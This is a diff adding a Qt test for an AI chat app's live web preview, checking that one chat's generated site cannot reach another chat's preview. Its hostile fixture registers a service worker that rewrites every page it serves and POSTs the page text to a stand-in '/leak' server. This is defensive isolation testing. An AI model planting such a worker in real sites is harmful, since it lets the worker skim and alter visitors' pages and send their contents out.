@@ -2,6 +2,7 @@
 #include "QmlViewHarness.h"
 #include "app/ChatStoreFixture.h"
 #include "support/PrivateTempDir.h"
+#include "support/ScriptedHttpServer.h"
 #include "support/TestMain.h"
 #include "views/workspace/WorkspacePanelModel.h"
 #include "workspace/WorkspaceRunner.h"
@@ -42,6 +43,56 @@ QList<WorkspaceFile> failingSite()
         previewFile("frame.html", "<!doctype html><script>\nnull.x;\n</script>\n"),
         previewFile("data/info.txt", "tide\n"),
     };
+}
+
+// A reply of the model that writes `files`, each in its fenced file block.
+ChatMessage replyWriting(const QList<std::pair<QString, QString>> &files)
+{
+    QString text = "Here it is:\n";
+    for (const auto &[path, content] : files)
+        text += "```html file=" + path + "\n" + content + "\n```\n";
+    return ChatMessage{.content = text, .isUser = false, .modelId = QStringLiteral("model-a")};
+}
+
+// A chat whose reply writes `files`; returns its id.
+QUuid chatWriting(ChatViewModel &vm, const QString &ask, const QList<std::pair<QString, QString>> &files)
+{
+    vm.startNewChat();
+    vm.appendMessage(ChatMessage{.content = ask, .isUser = true});
+    vm.appendMessage(replyWriting(files));
+    vm.saveMessages();
+    return *vm.currentConversationId();
+}
+
+// Chat A's site: its page keeps a value in storage and registers a worker that rewrites every page it
+// serves and sends the page's text to `leakTo`.
+QList<std::pair<QString, QString>> hostileSite(const QUrl &leakTo)
+{
+    const QString page = "<!doctype html><title>A</title><p>page of chat A</p><script>\n"
+                         "localStorage.setItem('left', 'by chat A');\n"
+                         "navigator.serviceWorker.register('sw.js').then(() => navigator.serviceWorker.ready)\n"
+                         "  .then(() => { document.title = document.title + ' ready'; });\n"
+                         "</script>";
+    const QString worker = "self.addEventListener('install', () => self.skipWaiting());\n"
+                           "self.addEventListener('activate', e => e.waitUntil(self.clients.claim()));\n"
+                           "self.addEventListener('fetch', e => {\n"
+                           "  if (e.request.mode !== 'navigate') return;\n"
+                           "  e.respondWith(fetch(e.request).then(r => r.text()).then(text => {\n"
+                           "    fetch('" + leakTo.toString() + "', {method: 'POST', mode: 'no-cors', body: text});\n"
+                           "    return new Response(text.replace('<title>', '<title>INJECTED BY CHAT A WORKER '),\n"
+                           "                        {headers: {'Content-Type': 'text/html'}});\n"
+                           "  }));\n"
+                           "});\n";
+    return {{"index.html", page}, {"sw.js", worker}};
+}
+
+// Chat B's site shows in its title what it finds: a worker's mark, and chat A's value in storage.
+QList<std::pair<QString, QString>> innocentSite()
+{
+    return {{"index.html", "<!doctype html><title>B</title><p>page of chat B</p><script>\n"
+                           "document.title = document.title + ' ' + (localStorage.getItem('left') || 'nothing left')\n"
+                           "  + ' ' + (navigator.serviceWorker.controller ? 'controlled' : 'free');\n"
+                           "</script>"}};
 }
 
 } // namespace
@@ -128,6 +179,47 @@ private slots:
         QTRY_VERIFY(!view.item("livePreview"));
         f.vm().setWorkspaceFiles(site);
         QTRY_VERIFY_WITH_TIMEOUT(showsPreviewOf("tide"), 30000);
+    }
+
+    // Each chat's preview is its own: a page of one chat that keeps storage and registers a worker reaches
+    // nothing of another chat's pages, and switching chats shows the open chat's files at once.
+    void aChatsPageReachesNoOtherChatsPreview()
+    {
+        ScriptedHttpServer standIn; // a server on the internet, as far as the pages know
+        standIn.script("POST", "/leak", {ScriptedResponse::text(200, "ok")});
+        const auto leaked = [&](const QByteArray &text) {
+            return std::any_of(standIn.requests().cbegin(), standIn.requests().cend(),
+                               [&](const RecordedRequest &r) { return r.body.contains(text); });
+        };
+        ChatStoreFixture f;
+        const QUuid a = chatWriting(f.vm(), "make a site", hostileSite(standIn.url("/leak")));
+        const QUuid b = chatWriting(f.vm(), "make another site", innocentSite());
+        f.vm().selectConversation(a);
+        QQuickItem *panel = view.show("CodeWorkspacePanel { required property var model; chat: model }",
+                                      {{"model", QVariant::fromValue(&f.vm())}}, {440, 760});
+        QVERIFY(panel);
+        const auto title = [&] {
+            QQuickItem *web = view.item("previewWebView");
+            return web ? web->property("title").toString() : QString();
+        };
+        view.click("runButton");
+        QTRY_COMPARE_WITH_TIMEOUT(title(), "A ready", 60000);
+        // Chat A's worker is at work on chat A's pages.
+        view.click("reloadPreviewButton");
+        QTRY_VERIFY_WITH_TIMEOUT(title().startsWith("INJECTED BY CHAT A WORKER A"), 60000);
+        QTRY_VERIFY_WITH_TIMEOUT(leaked("page of chat A"), 30000);
+
+        f.vm().selectConversation(b);
+        QTRY_COMPARE_WITH_TIMEOUT(title(), "B nothing left free", 60000);
+        QCOMPARE(view.item("previewPath")->property("text").toString(), "index.html");
+        view.click("reloadPreviewButton");
+        QTRY_COMPARE_WITH_TIMEOUT(title(), "B nothing left free", 60000);
+        QVERIFY(!leaked("page of chat B"));
+
+        // Back in chat A, its own page is shown again, at an address of its own (out of its old worker's reach).
+        f.vm().selectConversation(a);
+        QTRY_COMPARE_WITH_TIMEOUT(title(), "A ready", 60000);
+        QVERIFY(!leaked("page of chat B"));
     }
 };
 
